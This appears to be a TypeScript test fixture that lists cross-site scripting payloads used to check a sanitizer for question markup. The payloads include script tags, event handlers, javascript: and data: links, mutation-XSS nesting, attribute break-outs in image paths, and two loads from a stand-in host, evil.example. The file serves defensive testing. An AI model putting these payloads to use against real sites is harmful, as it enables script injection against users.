/**
 * Attacks on question markup: script elements, event handlers, script links and attribute
 * break-outs in inline image paths. Each payload calls `__pwned(n)` when it manages to run.
 */
export const XSS_CORPUS: readonly string[] = [
  '<script>__pwned(1)</script>',
  'text <SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror=__pwned(3)>',
  '<svg onload=__pwned(4)><circle r=1 /></svg>',
  '<a href="javascript:__pwned(5)">x</a>',
  '<a href="JaVaScRiPt:__pwned(6)">x</a>',
  '<a href="  javascript:__pwned(7)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5fX3B3bmVkKDgpPC9zY3JpcHQ+">x</a>',
  '<iframe src="javascript:__pwned(9)"></iframe>',
  '<body onload=__pwned(10)>',
  '<input onfocus=__pwned(11) autofocus>',
  '<tex onmouseover="__pwned(12)">x</tex>',
  '<math><mtext><table><mglyph><style><img src=x onerror=__pwned(13)>',
  '<style>@import "//evil.example/x.css";</style>',
  '<form action="javascript:__pwned(15)"><button>go</button></form>',
  '@PS@x.png" onerror="__pwned(16)@PE@',
  '@PS@x.png"><script>__pwned(17)</script>@PE@',
  "@PS@x.png' onerror='__pwned(18)@PE@",
  '@PS@javascript:__pwned(19)@PE@',
  '@PS@x.png" onerror="__pwned(20)',
  '$<img src=x onerror=__pwned(21)>$ and \\(<script>__pwned(21)</script>\\)',
  '#<img src=x onerror=__pwned(22)>#',
  '<img src="x" onerror="__pwned(23)"/>@PE@',
  '<details open ontoggle=__pwned(24)>',
];
